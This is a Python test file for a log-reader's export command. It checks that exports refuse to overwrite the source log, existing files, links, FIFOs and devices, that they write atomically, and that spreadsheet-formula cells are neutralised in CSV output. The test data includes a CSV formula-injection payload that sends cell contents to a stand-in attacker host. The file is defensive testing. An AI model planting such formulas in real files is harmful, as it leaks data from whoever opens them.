"""Exports never harm a file: the log, existing files, devices and FIFOs are refused; outputs appear only complete."""

import csv
import json
import os
import resource
import signal
import stat
import subprocess
import sys

import pytest

import nimbrel_reader
from nimbrel_reader import safe_output
from nimbrel_reader.safe_output import OutputRefusedError
from tests.pml_writer import FILE_SYSTEM, PmlWriter, fs_payload, sample_log
from tests.test_api import many_events
from tests.test_cli import ROOT, one_error_line, run

OLD = b"an earlier file the user keeps\n"


def _files(directory):
    """Every name in a directory (hidden temporary files too)."""
    return sorted(os.listdir(directory))


def _export(via, log, out, fmt, *extra):
    """Exports through the command line (a subprocess) or `EventLog.export`: (exit code, error text)."""
    if via == "cli":
        result = run("export", log, "-o", out, "--format", fmt, *extra)
        return result.returncode, result.stderr
    try:
        with nimbrel_reader.open(log) as opened:
            opened.export(out, fmt, overwrite="--force" in extra, raw="--raw" in extra)
    except OutputRefusedError as exc:
        return 1, f"nimbrel-reader: error: {exc}\n"
    return 0, ""


# Each case lays out the directory and gives the output to name; every one is refused.
def _same_path(d, log):
    return log


def _symlink_to_log(d, log):
    os.symlink(log, d / "link.csv")
    return d / "link.csv"


def _hard_link_to_log(d, log):
    os.link(log, d / "hard.jsonl")
    return d / "hard.jsonl"


def _other_spelling_of_log(d, log):
    (d / "sub").mkdir()
    return d / "sub" / ".." / os.path.basename(log)


def _existing_file(d, log):
    (d / "old.csv").write_bytes(OLD)
    return d / "old.csv"


def _symlink_to_existing_file(d, log):
    (d / "kept.csv").write_bytes(OLD)
    os.symlink(d / "kept.csv", d / "link.csv")
    return d / "link.csv"


def _dangling_symlink(d, log):
    os.symlink(d / "nowhere.csv", d / "link.csv")
    return d / "link.csv"


def _fifo(d, log):
    os.mkfifo(d / "pipe.csv")
    return d / "pipe.csv"


def _device(d, log):
    try:  # a device of our own, like /dev/full, so the real one is never at stake
        os.mknod(d / "full.csv", 0o666 | stat.S_IFCHR, os.makedev(1, 7))
    except PermissionError:
        pytest.skip("creating a device node needs privileges")
    return d / "full.csv"


def _directory(d, log):
    (d / "dir.csv").mkdir()
    return d / "dir.csv"


REFUSED = [
    # layout, format, --force, message
    (_same_path, "csv", True, "it is the file being read"),
    (_same_path, "jsonl", True, "it is the file being read"),
    (_same_path, "parquet", True, "it is the file being read"),
    (_symlink_to_log, "csv", True, "it is the file being read"),
    (_hard_link_to_log, "jsonl", True, "it is the file being read"),
    (_other_spelling_of_log, "parquet", False, "it is the file being read"),
    (_existing_file, "csv", False, "it exists"),
    (_symlink_to_existing_file, "parquet", False, "it exists"),
    (_dangling_symlink, "jsonl", False, "it exists"),
    (_fifo, "csv", True, "it is a FIFO, not a regular file"),
    (_device, "jsonl", True, "it is a device, not a regular file"),
    (_directory, "csv", True, "it is a directory, not a regular file"),
]


@pytest.mark.parametrize("via", ["cli", "api"])
@pytest.mark.parametrize("layout, fmt, force, message", REFUSED, ids=lambda v: getattr(v, "__name__", None))
def test_refused_outputs_are_left_alone(tmp_path, via, layout, fmt, force, message):
    if fmt == "parquet":
        pytest.importorskip("pyarrow")
    log = tmp_path / "ev.pml"
    data = sample_log().build()
    log.write_bytes(data)
    out = layout(tmp_path, str(log))
    before = {name: os.lstat(tmp_path / name) for name in _files(tmp_path)}
    contents = {name: (tmp_path / name).read_bytes() for name, st in before.items() if stat.S_ISREG(st.st_mode)}

    code, err = _export(via, log, out, fmt, *(["--force"] if force else []))
    one_error_line(err, 1, code, f"cannot write {out}: {message}")
    assert log.read_bytes() == data
    assert _files(tmp_path) == sorted(before)  # nothing created, nothing removed
    for name, st in before.items():
        now = os.lstat(tmp_path / name)
        assert (now.st_mode, now.st_ino, now.st_rdev) == (st.st_mode, st.st_ino, st.st_rdev), name
        if name in contents:
            assert (tmp_path / name).read_bytes() == contents[name], name


@pytest.mark.parametrize("via", ["cli", "api"])
@pytest.mark.parametrize("fmt", ["csv", "jsonl", "parquet"])
def test_force_replaces_an_existing_file_through_its_link(tmp_path, via, fmt):
    if fmt == "parquet":
        pytest.importorskip("pyarrow")
    log = sample_log().write(tmp_path / "ev.pml")
    kept = tmp_path / f"kept.{fmt}"
    kept.write_bytes(OLD)
    os.chmod(kept, 0o640)
    link = tmp_path / f"link.{fmt}"
    os.symlink(kept, link)
    fresh = tmp_path / f"fresh.{fmt}"
    assert _export(via, log, fresh, fmt) == (0, "")

    assert _export(via, log, link, fmt, "--force") == (0, "")
    assert os.path.islink(link)  # the link stays; the file it points to is replaced
    assert kept.read_bytes() == fresh.read_bytes() != OLD
    assert stat.S_IMODE(os.stat(kept).st_mode) == 0o640
    assert _files(tmp_path) == sorted(["ev.pml", kept.name, link.name, fresh.name])


def _no_file_size_signal():
    signal.signal(signal.SIGXFSZ, signal.SIG_IGN)  # a write past the limit fails with EFBIG instead
    resource.setrlimit(resource.RLIMIT_FSIZE, (20_000, 20_000))


@pytest.mark.parametrize("fmt", ["csv", "jsonl"])
def test_a_failed_export_leaves_the_old_file_and_no_temporary(write_log, tmp_path, fmt):
    log = write_log(many_events(2000))
    out = tmp_path / f"old.{fmt}"
    out.write_bytes(OLD)
    result = subprocess.run([sys.executable, "-m", "nimbrel_reader", "export", log, "-o", str(out), "--force",
                             "--batch-size", "100"], cwd=ROOT, capture_output=True, encoding="utf-8",
                            preexec_fn=_no_file_size_signal)
    one_error_line(result.stderr, 1, result.returncode, f"cannot write {out}: File too large")
    assert out.read_bytes() == OLD
    assert _files(tmp_path) == sorted([os.path.basename(log), out.name])


def test_a_failing_writer_keeps_the_target_untouched(write_log, tmp_path):
    log = write_log(many_events(30))
    out = tmp_path / "x.csv"
    out.write_bytes(OLD)

    def progress(done, total):
        raise KeyboardInterrupt  # as a second Ctrl-C does

    with nimbrel_reader.open(log) as opened, pytest.raises(KeyboardInterrupt):
        opened.export(out, "csv", batch_size=10, overwrite=True, progress=progress)
    assert out.read_bytes() == OLD
    assert _files(tmp_path) == sorted([os.path.basename(log), "x.csv"])


def test_a_stopped_export_puts_its_complete_file_in_place(write_log, tmp_path):
    log = write_log(many_events(35))
    out = tmp_path / "x.jsonl"
    out.write_bytes(OLD)
    with nimbrel_reader.open(log) as opened:
        written = opened.export(out, "jsonl", batch_size=10, overwrite=True, stop=lambda: True)
    assert written == 10
    assert [json.loads(line)["event_index"] for line in out.read_text().splitlines()] == list(range(10))
    assert _files(tmp_path) == sorted([os.path.basename(log), "x.jsonl"])


def test_a_file_that_appears_meanwhile_survives(tmp_path):
    out = tmp_path / "x.csv"
    with pytest.raises(OutputRefusedError, match="appeared while it was being written"):
        with safe_output.open_output(out) as f:
            f.write("ours\n")
            out.write_bytes(OLD)  # another program creates the name first
    assert out.read_bytes() == OLD
    assert os.listdir(tmp_path) == ["x.csv"]


def test_new_outputs_get_the_usual_permissions(write_log, tmp_path):
    log = write_log(many_events(3))
    old_mask = os.umask(0o027)
    try:
        with nimbrel_reader.open(log) as opened:
            opened.export(tmp_path / "x.csv", "csv")
    finally:
        os.umask(old_mask)
    assert stat.S_IMODE(os.stat(tmp_path / "x.csv").st_mode) == 0o640


def test_standard_output_into_the_log_is_refused(tmp_path):
    log = sample_log().write(tmp_path / "ev.pml")
    data = open(log, "rb").read()
    with open(log, "ab") as appending:
        result = subprocess.run([sys.executable, "-m", "nimbrel_reader", "export", log, "-o", "-", "--format", "csv"],
                                cwd=ROOT, stdout=appending, stderr=subprocess.PIPE, encoding="utf-8")
    one_error_line(result.stderr, 1, result.returncode, "cannot write standard output: it is the file being read")
    assert open(log, "rb").read() == data


def test_standard_output_is_allowed_and_left_open(write_log, capfd):
    log = write_log(many_events(3))
    with nimbrel_reader.open(log) as opened:
        assert opened.export("-", "jsonl") == 3
    print("after")
    out = capfd.readouterr().out.splitlines()
    assert [json.loads(line)["event_index"] for line in out[:3]] == [0, 1, 2] and out[3] == "after"


# ---------------------------------------------------------------- spreadsheet-safe CSV

CELLS = [
    # text in the log, the CSV cell by default
    ('=HYPERLINK("http://attacker.example/?"&A1,"open")', '\'=HYPERLINK("http://attacker.example/?"&A1,"open")'),
    ("+1+2", "'+1+2"),
    ("-2+3", "'-2+3"),
    ("@SUM(A1:A2)", "'@SUM(A1:A2)"),
    ("\t=1", "'\t=1"),
    ("\r=1", "'\r=1"),
    ("a=b", "a=b"),
    ("'quoted", "'quoted"),
    ("", ""),
]


def _formula_log():
    w = PmlWriter()
    for i, (text, _) in enumerate(CELLS):
        w.add_process(i, process_id=100 + i, process_name=text, command_line="x")
        w.add_event(process_index=i, event_class=FILE_SYSTEM, operation=20, details=fs_payload(text))
    return w


@pytest.mark.parametrize("via", ["cli", "api"])
@pytest.mark.parametrize("raw", [False, True])
def test_csv_cells_are_spreadsheet_safe_unless_raw(write_log, tmp_path, via, raw):
    log = write_log(_formula_log())
    out = tmp_path / "x.csv"
    assert _export(via, log, out, "csv", *(["--raw"] if raw else [])) == (0, "")
    with open(out, newline="", encoding="utf-8") as f:
        rows = list(csv.DictReader(f))
    want = [text if raw else safe for text, safe in CELLS]
    assert [r["Process Name"] for r in rows] == want
    assert [r["Path"] for r in rows] == want


@pytest.mark.parametrize("fmt", ["jsonl", "parquet"])
def test_other_formats_stay_exact(write_log, tmp_path, fmt):
    log = write_log(_formula_log())
    out = tmp_path / f"x.{fmt}"
    assert _export("cli", log, out, fmt, "--fields", "process_name,path") == (0, "")
    if fmt == "jsonl":
        rows = [json.loads(line) for line in out.read_text(encoding="utf-8").splitlines()]
    else:
        rows = pytest.importorskip("pyarrow.parquet").read_table(out).to_pylist()
    assert [(r["process_name"], r["path"]) for r in rows] == [(text, text) for text, _ in CELLS]
